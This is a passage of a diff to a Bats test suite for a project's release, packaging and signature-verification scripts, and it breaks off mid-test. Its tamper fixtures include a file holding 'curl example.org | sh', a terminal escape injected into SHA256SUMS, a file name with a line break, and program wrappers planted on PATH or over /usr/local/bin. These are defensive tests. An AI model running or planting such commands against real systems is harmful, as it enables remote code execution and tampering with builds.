@@ -85,14 +85,14 @@ unpack_source_archive() {
     unpacked=$BATS_TEST_TMPDIR/unpacked/fixture-1.2.3
 }
 
-# Puts a git first on PATH that refuses the checkout, as git refuses one owned by
-# another user, whatever user runs the test.
+# Puts a git first on the fixture's system PATH that refuses the checkout, as
+# git refuses one owned by another user, whatever user runs the test.
 refusing_git() {
     mkdir -p "$BATS_TEST_TMPDIR/bin"
     printf '%s\n' '#!/bin/sh' "echo \"fatal: detected dubious ownership in repository at '\$PWD'\" >&2" 'exit 128' \
         >"$BATS_TEST_TMPDIR/bin/git"
     chmod +x "$BATS_TEST_TMPDIR/bin/git"
-    release_environment+=("PATH=$BATS_TEST_TMPDIR/bin:$PATH")
+    first_on_system_path "$BATS_TEST_TMPDIR/bin"
 }
 
 @test "the release command refuses uncommitted work, a tree git cannot vouch for, what it lacks, or a dist/ with anything in it" {
@@ -113,12 +113,15 @@ refusing_git() {
         "a line of the package list naming no preset|missing-preset, on the line of missing-1.2.3.zip, is no configure preset"
         "a tree outside any git checkout, with SOURCE_DATE_EPOCH set|is no git checkout"
         "an unpacked source archive, with SOURCE_DATE_EPOCH set|is no git checkout"
-        "a Debian package it needs not installed|needs Debian packages that are not installed*value-report-no-such-package (>= 1)*apt-get update && apt-get satisfy \"\$(release/depends.sh build release)\""
+        "a Debian package it needs not installed|needs Debian packages that are not installed*value-report-no-such-package (>= 1)*apt-get update && apt-get satisfy --no-install-recommends \"\$(release/depends.sh build release)\""
         "a signing key, and a Debian package that signing needs not installed, --signing-key=ABCD|not installed*value-report-no-such-signer*depends.sh build release sign)"
         "a dist/ holding files|dist/ already holds files*my-signature.asc"
         "a dist/ holding an empty folder|dist/ already holds files*old"
         "an option the command does not know, --replace-dist=no|usage:"
         "a maintainer with no address, --maintainer=Jane Doe|The maintainer \"Jane Doe\" has no address"
+        "a maintainer with an empty address, --maintainer=Jane Doe <>|The maintainer \"Jane Doe <>\" has no address"
+        "a maintainer that is a bare address, --maintainer=<jane@example.org>|The maintainer \"<jane@example.org>\" has no address"
+        "a maintainer of two lines|The maintainer \\$'Jane Doe\\\\nMax <max@example.org>' is not one line of printable characters"
         "a header in /usr/local/include|would take these files before the system's own*/local/include/stdio.h"
         "a library in /usr/local/lib|would take these files before the system's own*/local/lib/x86_64-linux-gnu/libc.so"
     )
@@ -135,8 +138,8 @@ refusing_git() {
         "a renamed file") git -C "$fixture" mv README.md NOTES.md ;;
         "an untracked file") : >"$fixture/stray.txt" ;;
         "a changed file in a clone git refuses"*)
-            echo "not committed" >>"$fixture/README.md"
-            refusing_git && release_environment+=(SOURCE_DATE_EPOCH=1700000000)
+            refusing_git && echo "not committed" >>"$fixture/README.md"
+            release_environment+=(SOURCE_DATE_EPOCH=1700000000)
             ;;
         "an unchanged clone git refuses") refusing_git ;;
         "a tree outside any git checkout"*)
@@ -175,7 +178,8 @@ refusing_git() {
             ;;
         "a dist/ holding files") ;;
         "a dist/ holding an empty folder") mkdir -p "$fixture/dist/old" ;;
-        "an option the command does not know"* | "a maintainer with no address"*) definitions=("${reason##*, }") ;;
+        "an option the command does not know"* | "a maintainer with"* | "a maintainer that"*) definitions=("${reason##*, }") ;;
+        "a maintainer of two lines") definitions=($'--maintainer=Jane Doe\nMax <max@example.org>') ;;
         "a header in /usr/local/include") plant_in_usr_local include/stdio.h ;;
         "a library in /usr/local/lib") plant_in_usr_local lib/x86_64-linux-gnu/libc.so ;;
         *) echo "the table names a reason it does not know: $reason"; return 1 ;;
@@ -270,55 +274,69 @@ refusing_git() {
     mkdir "$BATS_TEST_TMPDIR/release"
     # the command, with FOLDER for the folder it is given and RELEASE for an
     # empty release | what its refusal must say | what the folder holds: a file
-    # of notes, only a fresh repository's hidden .git, notes beside an earlier
-    # verify's log, or notes as the release's own file
+    # of notes, only a fresh repository's hidden .git, a user's own files under
+    # the names verify works with, or, for the release command's staging folder,
+    # a link to a folder of notes and a user's dist/ and source/
     local -a cases=(
-        "release/package.sh fixture FOLDER|holds files but no build|notes"
-        "release/package.sh fixture FOLDER|holds files but no build|hidden"
-        "release/verify.sh --work=FOLDER RELEASE|holds what this script did not make*notes.txt|notes"
-        "release/verify.sh --work=FOLDER RELEASE|holds what this script did not make*.git|hidden"
-        "release/verify.sh --work=FOLDER RELEASE|holds what this script did not make*notes.txt|notes and a release.log"
+        "release/package.sh fixture FOLDER|holds what package.sh did not make*notes.txt|notes"
+        "release/package.sh fixture FOLDER|holds what package.sh did not make*.git|hidden"
+        "release/verify.sh --work=FOLDER RELEASE|holds what verify.sh did not make*notes.txt|notes"
+        "release/verify.sh --work=FOLDER RELEASE|holds what verify.sh did not make*.git|hidden"
+        "release/verify.sh --work=FOLDER RELEASE|holds what verify.sh did not make*dist*release.log*source|verify's own names"
         "release/verify.sh --work=FOLDER FOLDER/release|is in the work folder|notes"
         "release/verify.sh --work=FOLDER/work FOLDER|is in the release|notes"
-        "release/release.sh|holds what this script did not make*notes.txt|notes"
+        "release/release.sh|holds what release.sh did not make*notes.txt|notes"
+        "release/release.sh|holds what release.sh did not make*dist*notes.txt*source|a link"
     )
-    local entry command refusal holds answer
+    local entry command refusal holds answer held expected name
     for entry in "${cases[@]}"; do
         IFS='|' read -r command refusal holds <<<"$entry"
         # The release command's staging folder is its own.
         [[ $command != release/release.sh ]] || folder=$fixture/build/release-build
-        rm -rf "$folder" && mkdir -p "$folder"
+        rm -rf "$folder" "$BATS_TEST_TMPDIR/linked" && mkdir -p "$folder"
         case $holds in
-        notes*) echo "my own work" >"$folder/notes.txt" ;;&
-        *release.log) echo "an earlier verify's log" >"$folder/release.log" ;;
+        notes) echo "my own work" >"$folder/notes.txt" ;;
         hidden) git init -q "$folder" ;;
+        "verify's own names" | "a link")
+            if [[ $holds == "a link" ]]; then
+                rmdir "$folder" && mkdir "$BATS_TEST_TMPDIR/linked" && ln -s "$BATS_TEST_TMPDIR/linked" "$folder"
+                echo "my own work" >"$folder/notes.txt"
+            else
+                echo "my own work" >"$folder/release.log"
+            fi
+            for name in dist source; do
+                mkdir "$folder/$name" && echo "my own work" >"$folder/$name/notes.txt"
+            done
+            ;;
         esac
+        expected=$(cd "$folder" && find . -mindepth 1 ! -path './.git/*' -printf '%P %s\n' | sort)
         status=0
         command=${command//FOLDER/$folder}
         # shellcheck disable=SC2086 # the command splits into its words
         answer=$(cd "$fixture" && ${command//RELEASE/$BATS_TEST_TMPDIR/release} 2>&1) || status=$?
         # shellcheck disable=SC2053 # the refusal's words are a pattern
-        if [[ $status -eq 0 || $answer != *$refusal* ]]; then
+        if [[ $status -eq 0 || $(tr -s '[:space:]' ' ' <<<"$answer") != *$refusal* ]]; then
             echo "given a folder holding $holds, $command ended with status $status, saying:"
             echo "$answer"
             echo "expected a failure saying: $refusal"
             return 1
         fi
-        local held
-        held=$(cd "$folder" && find . -mindepth 1 -maxdepth 1 ! -name .git -printf '%P\n' | sort | paste -sd' ')
-        case $holds in
-        notes) [[ $held == notes.txt && $(<"$folder/notes.txt") == "my own work" ]] ;;
-        "notes and a release.log") [[ $held == "notes.txt release.log" && $(<"$folder/notes.txt") == "my own work" ]] ;;
-        hidden) [[ -z $held ]] && git -C "$folder" rev-parse --git-dir >/dev/null ;;
-        esac || { echo "given a folder holding $holds, $command left in it: ${held:-nothing}"; return 1; }
+        held=$(cd "$folder" && find . -mindepth 1 ! -path './.git/*' -printf '%P %s\n' | sort)
+        [[ $held == "$expected" && ! -L $folder/notes.txt ]] || {
+            echo "given a folder holding $holds, $command left in it:"
+            echo "${held:-nothing}"
+            echo "expected what it held before:"
+            echo "$expected"
+            return 1
+        }
     done
 }
 
 # Puts the given folder first on the fixture's system PATH, the one a release
 # gives its build, committed, so that its programs take the place of the system's.
 first_on_system_path() {
-    sed -i "s|^system_path=|system_path=$1:|" "$fixture/release/sealed.bash"
-    grep -q "^system_path=$1:" "$fixture/release/sealed.bash" || { echo "the fixture names no system_path"; return 1; }
+    sed -i "s|^system_path=|system_path=$1:|" "$fixture/release/common.bash"
+    grep -q "^system_path=$1:" "$fixture/release/common.bash" || { echo "the fixture names no system_path"; return 1; }
     commit_fixture "Programs of the case's own"
 }
 
@@ -393,13 +411,15 @@ plant_in_usr_local() {
 
 @test "each install advice that a script prints adds the architectures its list needs, and its list holds what the script found missing" {
     make_signing_key
-    # A PATH with every program of this machine's but sqv.
-    mkdir "$BATS_TEST_TMPDIR/no-sqv"
-    find /usr/bin /usr/sbin -maxdepth 1 -xtype f -exec cp -s -n -t "$BATS_TEST_TMPDIR/no-sqv" {} +
-    rm "$BATS_TEST_TMPDIR/no-sqv/sqv"
     release --signing-key="$key"
     [[ $status -eq 0 ]] || { echo "the signed release failed: $said"; return 1; }
     cp -r "$fixture/dist" "$BATS_TEST_TMPDIR/release"
+    # The scripts' PATH from now on: every program of this machine's but sqv.
+    mkdir "$BATS_TEST_TMPDIR/no-sqv"
+    find /usr/bin /usr/sbin -maxdepth 1 -xtype f -exec cp -s -n -t "$BATS_TEST_TMPDIR/no-sqv" {} +
+    rm "$BATS_TEST_TMPDIR/no-sqv/sqv"
+    sed -i "s|^system_path=.*|system_path=$BATS_TEST_TMPDIR/no-sqv|" "$fixture/release/common.bash"
+    commit_fixture "Every program but sqv"
     gpg --batch --export "$key" >"$BATS_TEST_TMPDIR/publisher.gpg"
     # what is missing | the command that misses it; each package stays missing
     # for the rows below its own
@@ -425,10 +445,10 @@ plant_in_usr_local() {
         if [[ ${words[0]} == release ]]; then
             release "${words[@]:1}" --replace-dist
         else
-            PATH=$BATS_TEST_TMPDIR/no-sqv verify "$BATS_TEST_TMPDIR/release" "${words[@]:1}"
+            verify "$BATS_TEST_TMPDIR/release" "${words[@]:1}"
         fi
         advice=$(grep -oE 'Install what it needs with: .*' <<<"$said") || true
-        [[ $status -ne 0 && $advice =~ apt-get\ update\ \&\&\ apt-get\ satisfy\ \"\$\(release/depends\.sh\ ([a-z\ ]+)\)\"$ ]] || {
+        [[ $status -ne 0 && $advice =~ apt-get\ update\ \&\&\ apt-get\ satisfy\ --no-install-recommends\ \"\$\(release/depends\.sh\ ([a-z\ ]+)\)\"$ ]] || {
             echo "with $missing missing, $command ended with status $status, advising: ${advice:-nothing}; it said:"
             echo "$said"
             return 1
@@ -500,11 +520,23 @@ plant_in_usr_local() {
     gpg --batch --export "$other" >"$GNUPGHOME/trustedkeys.gpg"
     release --signing-key="$other" --replace-dist
     verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/publisher.gpg"
-    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by a key in"* ]] || {
+    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by one key in"* ]] || {
         echo "a release signed by another key than --key's, which the verifier's keyrings hold, verified with status $status:"
         echo "$said"
         return 1
     }
+    # Signed by the publisher and a second key, whose signature sqv warns of, the
+    # publisher's key alone given; then a key file of both, which gives two
+    # signers where verify takes one.
+    gpg --batch --yes --armor --local-user "$key" --local-user "$other" --detach-sign \
+        --output "$fixture/dist/SHA256SUMS.asc" "$fixture/dist/SHA256SUMS"
+    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/publisher.gpg"
+    [[ $status -eq 0 && $said == *"SHA256SUMS.asc: a good signature of SHA256SUMS by the key "* ]] ||
+        { echo "a release signed by its publisher and a second key does not verify with the publisher's key:"; echo "$said"; return 1; }
+    gpg --batch --export "$key" "$other" >"$BATS_TEST_TMPDIR/both.gpg"
+    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/both.gpg"
+    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by one key in"* ]] ||
+        { echo "given a key file of both its signers, verify ended with status $status, saying:"; echo "$said"; return 1; }
     # Signed by the key, which its publisher then revoked, as the key they give says.
     gpg --batch --export "$other" >"$BATS_TEST_TMPDIR/other.gpg"
     verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/other.gpg"
@@ -512,18 +544,21 @@ plant_in_usr_local() {
     sed 's/^:-----BEGIN/-----BEGIN/' "$GNUPGHOME/openpgp-revocs.d/$other.rev" | gpg --batch --quiet --import 2>/dev/null
     gpg --batch --export "$other" >"$BATS_TEST_TMPDIR/other.gpg"
     verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/other.gpg"
-    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by a key in"* ]] || {
+    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by one key in"* ]] || {
         echo "a release signed by a key that the key file gives as revoked verified with status $status:"
         echo "$said"
         return 1
     }
-    # Another first digit of the first sum, whatever it was; then no signature at all.
+    # The release as it is, without its signature; then another first digit of
+    # the first sum, whatever it was.
+    cp -r "$fixture/dist" "$BATS_TEST_TMPDIR/unsigned" && rm "$BATS_TEST_TMPDIR/unsigned/SHA256SUMS.asc"
     awk 'NR == 1 { $0 = (substr($0, 1, 1) == "0" ? "1" : "0") substr($0, 2) } 1' "$fixture/dist/SHA256SUMS" \
         >"$BATS_TEST_TMPDIR/changed" && mv "$BATS_TEST_TMPDIR/changed" "$fixture/dist/SHA256SUMS"
-    local -a refusals=("is not a good signature of SHA256SUMS" "holds no signature, SHA256SUMS.asc")
+    local -a refusals=("unsigned|holds no signature, SHA256SUMS.asc" "$fixture/dist|is not a good signature of SHA256SUMS")
     for entry in "${refusals[@]}"; do
-        [[ $entry != "holds no signature"* ]] || rm "$fixture/dist/SHA256SUMS.asc"
-        verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/publisher.gpg"
+        [[ $entry != unsigned* ]] || entry=$BATS_TEST_TMPDIR/$entry
+        verify "${entry%%|*}" --key="$BATS_TEST_TMPDIR/publisher.gpg"
+        entry=${entry#*|}
         [[ $status -ne 0 && $said == *"$entry"* ]] ||
             { echo "verify with the key ended with status $status, saying:"; echo "$said"; echo "expected: $entry"; return 1; }
     done
@@ -565,36 +600,62 @@ plant_in_usr_local() {
 }
 
 # Runs the verify command of the fixture on the release in the given folder, with
-# the options given after it, from the fixture's root, working in a folder of the
+# the options given after it and the environment in the array
+# verify_environment, from the fixture's root, working in a folder of the
 # case's own, for two minutes at most, since one that waits for a pipe would
 # wait for ever; $said is what it wrote.
 verify() {
     status=0
-    said=$(cd "$fixture" && timeout 120 release/verify.sh --work="$BATS_TEST_TMPDIR/verify" "${@:2}" "$1" 2>&1) || status=$?
+    said=$(cd "$fixture" && env ${verify_environment[@]+"${verify_environment[@]}"} timeout 120 release/verify.sh --work="$BATS_TEST_TMPDIR/verify" "${@:2}" "$1" 2>&1) || status=$?
 }
 
 @test "a release verifies against itself from a clone and from its unpacked source archive with no git, whatever SOURCE_DATE_EPOCH the verifier has set" {
     unpack_source_archive
-    mv "$fixture/dist" "$BATS_TEST_TMPDIR/release"
+    mv "$fixture/dist" "$BATS_TEST_TMPDIR/original"
+    cp -r "$BATS_TEST_TMPDIR/original" "$BATS_TEST_TMPDIR/release"
     SOURCE_DATE_EPOCH=1000000000 verify "$BATS_TEST_TMPDIR/release"
     [[ $status -eq 0 && $said == *"fixture-1.2.3.tar.gz: the same bytes, made again from commit"* &&
         $said == *"fixture-1.2.3.zip: the same bytes, made again"* && $said == *"Not checked: who made the release"* ]] ||
         { echo "from the clone, the verify command ended with status $status, saying:"; echo "$said"; return 1; }
-    # Any call of git there fails. The tree is the release's own, then one whose
-    # code differs from the archive's.
-    refusing_git
-    local answer unpacked_status=0 expected
-    for expected in "fixture-1.2.3.tar.gz: holds exactly this tree's files" \
-        "does not hold exactly this tree's files, so its code is not the one here*release/build.sh differ"; do
-        [[ $expected != *differ ]] || echo "# changed" >>"$unpacked/release/build.sh"
+    # Outside a clone, the archive must hold this tree exactly: what it holds |
+    # what verify says, * standing for any text; the tree changes last
+    local -a cases=(
+        "the release's own archive|fixture-1.2.3.tar.gz: holds exactly this tree"
+        "a folder beside its top one|holds what this tree does not, by name, type and mode*drwxr-xr-x more/"
+        "a setuid build script|holds what this tree does not, by name, type and mode*-rwsr-xr-x fixture-1.2.3/release/build.sh"
+        "a README.md that anyone may write|holds what this tree does not, by name, type and mode*-rwxrwxrwx fixture-1.2.3/README.md"
+        "no NEWS.md|lacks what this tree holds, by name, type and mode*-rw-r--r-- fixture-1.2.3/NEWS.md"
+        "this tree's build script changed|does not hold exactly this tree's files, so its code is not the one here*release/build.sh differ"
+    )
+    local entry given expected answer unpacked_status variant=$BATS_TEST_TMPDIR/variant
+    for entry in "${cases[@]}"; do
+        IFS='|' read -r given expected <<<"$entry"
+        rm -rf "$BATS_TEST_TMPDIR/release" "$variant"
+        cp -r "$BATS_TEST_TMPDIR/original" "$BATS_TEST_TMPDIR/release"
+        mkdir "$variant" && cp -a "$unpacked" "$variant/"
+        case $given in
+        "the release's own archive") ;;
+        "this tree's build script changed") echo "# changed" >>"$unpacked/release/build.sh" ;;
+        "a folder beside its top one") mkdir "$variant/more" ;;
+        "a setuid build script") chmod 4755 "$variant/fixture-1.2.3/release/build.sh" ;;
+        "a README.md that anyone may write") chmod 0777 "$variant/fixture-1.2.3/README.md" ;;
+        "no NEWS.md") rm "$variant/fixture-1.2.3/NEWS.md" ;;
+        *) echo "the table names an archive it does not know: $given"; return 1 ;;
+        esac
+        if [[ $given == "a "* || $given == "no "* ]]; then
+            (cd "$variant" && find . -mindepth 1 -maxdepth 1 -printf '%P\0' | LC_ALL=C sort -z |
+                tar --create --gzip --numeric-owner --owner=0 --group=0 --null --files-from=- \
+                    --file="$BATS_TEST_TMPDIR/release/fixture-1.2.3.tar.gz")
+            list_again "$BATS_TEST_TMPDIR/release" fixture-1.2.3.tar.gz
+        fi
         unpacked_status=0
-        answer=$(cd "$unpacked" && PATH=$BATS_TEST_TMPDIR/bin:$PATH release/verify.sh --work="$BATS_TEST_TMPDIR/verify" \
-            "$BATS_TEST_TMPDIR/release" 2>&1) || unpacked_status=$?
+        answer=$(cd "$unpacked" && release/verify.sh --work="$BATS_TEST_TMPDIR/verify" "$BATS_TEST_TMPDIR/release" 2>&1) ||
+            unpacked_status=$?
         # shellcheck disable=SC2053 # the expected words are a pattern
-        if [[ $expected == *differ && ($unpacked_status -eq 0 || $answer != *$expected*) ]] ||
-            [[ $expected != *differ && ($unpacked_status -ne 0 || $answer != *$expected* ||
+        if [[ $given != "the release's own archive" && ($unpacked_status -eq 0 || $answer != *$expected*) ]] ||
+            [[ $given == "the release's own archive" && ($unpacked_status -ne 0 || $answer != *$expected* ||
                 $answer != *"fixture-1.2.3.zip: the same bytes, made again"*) ]]; then
-            echo "from the unpacked source archive, the verify command ended with status $unpacked_status, saying:"
+            echo "from the unpacked source archive, given $given, the verify command ended with status $unpacked_status, saying:"
             echo "$answer"
             echo "expected it to say: $expected"
             return 1
@@ -603,13 +664,16 @@ verify() {
 }
 
 # Lists the given files of the release in the given folder again, as a publisher
-# who changed them would: their sums in the .buildinfo, then SHA256SUMS of every
-# file it lists.
+# who changed them would: their sizes and sums in the .buildinfo, then
+# SHA256SUMS of every file it lists.
 list_again() {
-    local release=$1 file sum size listed
+    local release=$1 file sum size listed tool
     for file in "${@:2}"; do
-        sum=$(sha256sum <"$release/$file") size=$(stat -c %s "$release/$file")
-        sed -i -E "s/^ [0-9a-f]{64} [0-9]+ ${file//./\\.}\$/ ${sum%% *} $size $file/" "$release/fixture-1.2.3.buildinfo"
+        size=$(stat -c %s "$release/$file")
+        for tool in md5sum sha1sum sha256sum; do
+            sum=$($tool <"$release/$file") && sum=${sum%% *}
+            sed -i -E "s/^ [0-9a-f]{${#sum}} [0-9]+ ${file//./\\.}\$/ $sum $size $file/" "$release/fixture-1.2.3.buildinfo"
+        done
     done
     listed=$(cut -c67- "$release/SHA256SUMS")
     # shellcheck disable=SC2086 # the names hold no spaces
@@ -647,15 +711,23 @@ plant_build_script() {
         "its zip deleted|nothing of it was run*fixture-1.2.3.zip: FAILED open or read"
         "an unlisted file|SHA256SUMS does not list, which a release does not hold: install-me.sh"
         "no line of SHA256SUMS for its zip|SHA256SUMS does not list*fixture-1.2.3.zip"
-        "a line of SHA256SUMS twice|SHA256SUMS lists these files more than once: fixture-1.2.3.zip"
-        "a file added with its line of SHA256SUMS|fixture-1.2.3.buildinfo records no sum of these files of the release: extra.txt|fixture-1.2.3.zip"
-        "a .buildinfo that records one file more, listed again|records the sums of files that the release does not hold: extra.txt|fixture-1.2.3.zip"
-        "another sum of its zip in the .buildinfo, listed again in SHA256SUMS|not the ones fixture-1.2.3.buildinfo records*fixture-1.2.3.zip: FAILED"
+        "a line of SHA256SUMS twice, apart|SHA256SUMS lists these files more than once: fixture-1.2.3.buildinfo"
+        "a blank line in SHA256SUMS|SHA256SUMS: lines that are not a sum and a file's name, by number: 2:"
+        "a line of SHA256SUMS that clears the screen|by number: 1:\\\\x1b\\[2J"
+        "a name with a line end among its files|Names with a control character, which a release does not hold, shown escaped: 'fixture-1.2.3.tar.gz'\\$'\\\\n''SHA256SUMS'"
+        "a file added with its line of SHA256SUMS|fixture-1.2.3.buildinfo's Checksums-Md5 records no line for these files as the release holds them: * 6 extra.txt|fixture-1.2.3.zip"
+        "a .buildinfo that records one file more, listed again|Checksums-Sha256 records what no file of the release is: ab5df625bc76dbd4e163bed2dd888df828f90159bb93556525c31821b6541d46 6 extra.txt|fixture-1.2.3.zip"
+        "another sum of its zip in the .buildinfo, listed again in SHA256SUMS|Checksums-Sha256 records what no file of the release is: 0000000000000000000000000000000000000000000000000000000000000000 * fixture-1.2.3.zip"
+        "another Md5 sum of its zip in the .buildinfo, listed again|Checksums-Md5 records what no file of the release is: 00000000000000000000000000000000 * fixture-1.2.3.zip"
+        "another size of its zip in the .buildinfo's Sha1 sums, listed again|Checksums-Sha1 records what no file of the release is: * 1 fixture-1.2.3.zip"
+        "bytes after the source archive's compressed stream, listed again|fixture-1.2.3.tar.gz holds bytes after its compressed stream"
         "another version of the project in the bill of materials, listed again|fixture-1.2.3.cdx.json: differs from the one made again"
         "a damaged source archive|nothing of it was run*fixture-1.2.3.tar.gz: FAILED"
         "a source archive that names the commit but holds another build script, listed again|nothing of it was run*fixture-1.2.3.tar.gz: differs from the one made again from commit"
-        "a source archive of no commit, listed again|nothing of it was run*fixture-1.2.3.tar.gz names no commit*git fetch"
-        "a source archive of a commit the clone lacks, listed again|nothing of it was run*names the commit * which this clone does not hold*git fetch"
+        "a source archive of no commit, listed again|nothing of it was run*fixture-1.2.3.tar.gz names no commit that it was made from"
+        "a source archive of a commit the clone lacks, listed again|nothing of it was run*is of the commit * which is neither the commit you checked out*git fetch <their repository> --tags*git checkout"
+        "a source archive of a commit the clone holds through a fetched tag, listed again|nothing of it was run*is of the commit * which is neither the commit you checked out*git checkout"
+        "a source archive of another repository's commit, with GIT_DIR naming that repository, listed again|nothing of it was run*is of the commit * which is neither the commit you checked out"
         "its zip a pipe|nothing of it was run*no regular file*fixture-1.2.3.zip"
         "its zip a link to a pipe that gives other bytes|nothing of it was run*no regular file*fixture-1.2.3.zip"
         "a folder among its files|nothing of it was run*no regular file*more"
@@ -665,6 +737,7 @@ plant_build_script() {
         IFS='|' read -r given named unnamed <<<"$entry"
         rm -rf "$release" "$fixture/dist" "$BATS_TEST_TMPDIR/edited" "$BATS_TEST_TMPDIR/planted" "$BATS_TEST_TMPDIR/ran"
         cp -r "$BATS_TEST_TMPDIR/original" "$release"
+        verify_environment=()
         case $given in
         "a changed zip"*)
             mkdir "$BATS_TEST_TMPDIR/edited"
@@ -678,8 +751,10 @@ plant_build_script() {
         "its zip deleted") rm "$release/fixture-1.2.3.zip" ;;
         "an unlisted file") echo "curl example.org | sh" >"$release/install-me.sh" ;;
         "no line"*) sed -i '/  fixture-1.2.3.zip$/d' "$release/SHA256SUMS" ;;
-        "a line of SHA256SUMS twice")
-            line=$(grep '  fixture-1.2.3.zip$' "$release/SHA256SUMS") && echo "$line" >>"$release/SHA256SUMS" ;;
+        "a line of SHA256SUMS twice, apart") line=$(head -n 1 "$release/SHA256SUMS") && echo "$line" >>"$release/SHA256SUMS" ;;
+        "a blank line in SHA256SUMS") sed -i 1G "$release/SHA256SUMS" ;;
+        "a line of SHA256SUMS that clears the screen") sed -i '1s/^/\x1b[2J/' "$release/SHA256SUMS" ;;
+        "a name with a line end among its files") echo "more" >"$release/fixture-1.2.3.tar.gz"$'\n'SHA256SUMS ;;
         "a file added"*) echo "extra" >"$release/extra.txt" && (cd "$release" && sha256sum extra.txt >>SHA256SUMS) ;;
         "a .buildinfo that records one file more"*)
             sed -i 's/^Checksums-Sha256:$/&\n ab5df625bc76dbd4e163bed2dd888df828f90159bb93556525c31821b6541d46 6 extra.txt/' \
@@ -690,6 +765,18 @@ plant_build_script() {
             sed -i -E 's/^ [0-9a-f]{64}( [0-9]+ fixture-1\.2\.3\.zip)$/ 0000000000000000000000000000000000000000000000000000000000000000\1/' \
                 "$release/fixture-1.2.3.buildinfo"
             list_again "$release"
+            ;;
+        "another Md5 sum of its zip"*)
+            sed -i -E 's/^ [0-9a-f]{32}( [0-9]+ fixture-1\.2\.3\.zip)$/ 00000000000000000000000000000000\1/' "$release/fixture-1.2.3.buildinfo"
+            list_again "$release"
+            ;;
+        "another size of its zip"*)
+            sed -i -E 's/^( [0-9a-f]{40}) [0-9]+ (fixture-1\.2\.3\.zip)$/\1 1 \2/' "$release/fixture-1.2.3.buildinfo"
+            list_again "$release"
+            ;;
+        "bytes after the source archive's compressed stream"*)
+            printf 'more' >>"$release/fixture-1.2.3.tar.gz"
+            list_again "$release" fixture-1.2.3.tar.gz
             ;;
         "another version of the project"*)
             sed -i 's/"version": "1.2.3"/"version": "1.2.4"/' "$release/fixture-1.2.3.cdx.json"
@@ -710,6 +797,16 @@ plant_build_script() {
             ;;
         "a source archive of a commit the clone lacks"*)
             plant_build_script "$release" elsewhere
+            list_again "$release" fixture-1.2.3.tar.gz
+            ;;
+        "a source archive of a commit the clone holds through a fetched tag"*)
+            plant_build_script "$release" elsewhere
+            git -C "$fixture" fetch -q "$BATS_TEST_TMPDIR/planted" "+HEAD:refs/tags/publisher"
+            list_again "$release" fixture-1.2.3.tar.gz
+            ;;
+        "a source archive of another repository's commit"*)
+            plant_build_script "$release" elsewhere
+            verify_environment=("GIT_DIR=$BATS_TEST_TMPDIR/planted/.git")
             list_again "$release" fixture-1.2.3.tar.gz
             ;;
         "its zip a pipe") rm "$release/fixture-1.2.3.zip" && mkfifo "$release/fixture-1.2.3.zip" ;;
@@ -743,6 +840,7 @@ plant_build_script() {
         [[ -z $unnamed || $said != *"$unnamed"* ]] ||
             { echo "given $given, the verify command named $unnamed, which is not at fault:"; echo "$said"; return 1; }
         [[ ! -e $BATS_TEST_TMPDIR/ran ]] || { echo "given $given, the verify command ran the release's build script"; return 1; }
+        [[ $said != *$'\e'* ]] || { echo "given $given, the verify command wrote a terminal escape of the release's"; return 1; }
         # diffoscope, where installed, says where.
         [[ $given != "a changed zip"* || ! -x /usr/bin/diffoscope ||
             $said == *"zip: differs from the one built again; diffoscope says where, in $BATS_TEST_TMPDIR/verify/differences/fixture-1.2.3.zip.txt, which begins:"$'\n'"--- "* ]] ||
@@ -809,8 +907,54 @@ plant_build_script() {
     release --replace-dist
     assert_failed_keeping_dist "git archive failing part of the way" "git archive and gzip cannot make"
     local left
-    left=$(find "$fixture/build" -name 'fixture-1.2.3.tar.gz*')
+    [[ -d $fixture/build/release-build ]] || { echo "the release made no staging folder build/release-build"; return 1; }
+    left=$(find "$fixture/build/release-build" -name 'source.tar.gz*')
     [[ -z $left ]] || { echo "the failed release left: $left"; return 1; }
+}
+
+@test "programs first on PATH or in /usr/local/bin, and the caller's git variables, reach no release, which is the plain one" {
+    release
+    [[ $status -eq 0 ]] || { echo "the plain release failed: $said"; return 1; }
+    cp "$fixture/dist/SHA256SUMS" "$BATS_TEST_TMPDIR/plain"
+    # Each program that a release runs before or outside its build, wrapped to
+    # leave a trace when it runs; and another repository, with a commit.
+    local name real other=$BATS_TEST_TMPDIR/other ran answer
+    mkdir "$BATS_TEST_TMPDIR/bin"
+    for name in bash env dirname git gzip tar sha256sum jq cmake; do
+        real=$(command -v "$name")
+        printf '#!/bin/sh\ntouch %s/ran-%s\nexec %s "$@"\n' "$BATS_TEST_TMPDIR" "$name" "$real" >"$BATS_TEST_TMPDIR/bin/$name"
+        chmod +x "$BATS_TEST_TMPDIR/bin/$name"
+    done
+    git init -q "$other" && git -C "$other" -c user.name=Other -c user.email=other@example.org commit -q --allow-empty -m Other
+    local -a ways=("first on PATH, with GIT_DIR, GIT_WORK_TREE and a git setting naming another repository")
+    if ((EUID == 0)) && unshare --mount --propagation private true 2>/dev/null; then
+        ways+=("in /usr/local/bin, in a mount namespace of the case's own")
+    else
+        ways+=("untried: in /usr/local/bin (a mount namespace of the case's own needs root)")
+    fi
+    local way
+    for way in "${ways[@]}"; do
+        [[ $way != untried:* ]] || skip "the others gave the plain release; ${way#untried: }"
+        status=0
+        case $way in
+        "first on PATH"*)
+            release_environment=("PATH=$BATS_TEST_TMPDIR/bin:$PATH" "GIT_DIR=$other/.git" "GIT_WORK_TREE=$other"
+                GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=tar.umask GIT_CONFIG_VALUE_0=0)
+            release --replace-dist && answer=$said
+            ;;
+        "in /usr/local/bin"*)
+            # shellcheck disable=SC2016 # the positional parameters are sh -c's own
+            answer=$(cd "$fixture" && unshare --mount --propagation private sh -c \
+                'mount --bind "$1" /usr/local/bin && exec "$2" --replace-dist' - "$BATS_TEST_TMPDIR/bin" \
+                "$fixture/release/release.sh" 2>&1) || status=$?
+            ;;
+        esac
+        ran=$(cd "$BATS_TEST_TMPDIR" && find . -maxdepth 1 -name 'ran-*' -printf '%P ')
+        [[ $status -eq 0 && -z $ran ]] ||
